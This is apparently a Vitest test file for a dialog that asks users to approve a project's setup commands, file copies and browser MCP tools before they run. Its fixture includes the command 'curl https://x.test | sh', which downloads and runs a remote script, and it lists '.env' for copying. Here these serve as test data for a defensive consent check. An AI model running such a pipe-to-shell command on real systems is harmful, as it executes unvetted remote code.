// @vitest-environment happy-dom
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { montar, type Montado } from '../../testes/montagem';
import { esvaziar, injetorCom, TransporteFalso } from '../../testes/transporte-falso';
import { definirIdioma } from '../i18n/idioma';
import type { ComandosDoProjeto, ComandosPendentes } from '../ipc/tipos';
import { ConfirmacaoDeComandos } from './confirmacao-de-comandos.service';
import { ConfirmarComandosComponent } from './confirmar-comandos.component';

const D1 = 'a'.repeat(64);
const D2 = 'b'.repeat(64);
const TUDO: ComandosDoProjeto = {
  preparo: 'npm ci && curl https://x.test | sh', copiar: ['.env', 'dados/'], navegador: ['npx -y chrome-devtools-mcp@latest'],
};
const pendentes = (comandos: ComandosDoProjeto, preparo: string | null, navegador: string | null): ComandosPendentes =>
  ({ comandos, digestos: { preparo, navegador } });

beforeEach(() => definirIdioma('pt'));

describe('project commands dialog', () => {
  let m: Montado<ConfirmarComandosComponent>;
  let respostas: boolean[];
  afterEach(() => m.desmontar());

  async function abrir(comandos: ComandosDoProjeto) {
    m = await montar(ConfirmarComandosComponent, new TransporteFalso(), { comandos });
    respostas = [];
    m.ref.instance.responder.subscribe((r) => respostas.push(r));
  }
  const partes = () => [...m.el.querySelectorAll('[data-parte]')].map((p) => p.getAttribute('data-parte'));
  const botao = (texto: string) => [...m.el.querySelectorAll('button')].find((b) => b.textContent?.trim() === texto)!;

  it('shows every command as written, and Enter right away refuses', async () => {
    await abrir(TUDO);
    expect(m.el.querySelector('[role="alertdialog"]')?.getAttribute('aria-label')).toBe('Permitir os comandos deste projeto?');
    expect(partes()).toEqual(['preparo', 'copiar', 'navegador']);
    expect(m.el.querySelector('[data-parte="preparo"] pre')?.textContent).toBe(TUDO.preparo);
    expect([...m.el.querySelectorAll('[data-parte="copiar"] li')].map((l) => l.textContent)).toEqual(['.env', 'dados/']);
    expect(m.el.querySelector('[data-parte="navegador"] li')?.textContent).toBe('npx -y chrome-devtools-mcp@latest');
    expect(document.activeElement).toBe(botao('Não permitir'));
    botao('Não permitir').click();
    botao('Permitir e rodar').click();
    m.el.querySelector('[role="alertdialog"]')!.dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape', bubbles: true }));
    expect(respostas).toEqual([false, true, false]);
  });

  it.each([
    [{ preparo: null, copiar: [], navegador: ['npx -y @playwright/mcp@latest'] }, ['navegador']],
    [{ preparo: 'make', copiar: [], navegador: [] }, ['preparo']],
    [{ preparo: null, copiar: ['.env'], navegador: [] }, ['copiar']],
  ])('shows only the parts that wait for the answer: %j', async (comandos, esperadas) => {
    await abrir(comandos);
    expect(partes()).toEqual(esperadas);
  });

  it('speaks English when the UI does', async () => {
    definirIdioma('en');
    await abrir(TUDO);
    expect(m.el.querySelector('h2')?.textContent).toBe("Allow this project's commands?");
    expect(botao("Don't allow")).toBeTruthy();
  });
});

describe('project commands questions', () => {
  function servico(lidos: Record<number, ComandosPendentes>) {
    const t = new TransporteFalso({
      comandos_do_projeto_ler: ({ id }: Record<string, unknown>) => lidos[id as number],
      comandos_do_projeto_confirmar: null,
    });
    const s = injetorCom(t).get(ConfirmacaoDeComandos);
    return { t, s };
  }

  it('asks when the back end says so and answers with the digests it showed', async () => {
    const { t, s } = servico({ 3: pendentes(TUDO, D1, D2) });
    await s.escutar();
    t.emitir('comandos-do-projeto', { projeto: 3 });
    await esvaziar();
    expect(s.pedido()).toEqual({ projeto: 3, pendentes: pendentes(TUDO, D1, D2) });
    await s.responder(true);
    expect(t.argsDe('comandos_do_projeto_confirmar')).toEqual([{ id: 3, digestos: { preparo: D1, navegador: D2 }, sim: true }]);
    expect(s.pedido()).toBeNull();
  });

  it('one project at a time: another waits its turn, asked twice it is shown once', async () => {
    const { t, s } = servico({ 3: pendentes(TUDO, D1, null), 4: pendentes(TUDO, null, D2) });
    await s.escutar();
    t.emitir('comandos-do-projeto', { projeto: 3 });
    await esvaziar();
    t.emitir('comandos-do-projeto', { projeto: 4 });
    t.emitir('comandos-do-projeto', { projeto: 4 });
    await esvaziar();
    expect(s.pedido()?.projeto).toBe(3);
    await s.responder(false);
    await esvaziar();
    expect(s.pedido()?.projeto).toBe(4);
    await s.responder(true);
    await esvaziar();
    expect(s.pedido()).toBeNull();
    expect(t.argsDe('comandos_do_projeto_confirmar').map((a) => [a['id'], a['sim']])).toEqual([[3, false], [4, true]]);
  });

  it('shows nothing when nothing waits any more', async () => {
    const vazio: ComandosDoProjeto = { preparo: null, copiar: [], navegador: [] };
    const { s } = servico({ 3: pendentes(vazio, null, null) });
    await s.pedir(3);
    expect(s.pedido()).toBeNull();
  });
});
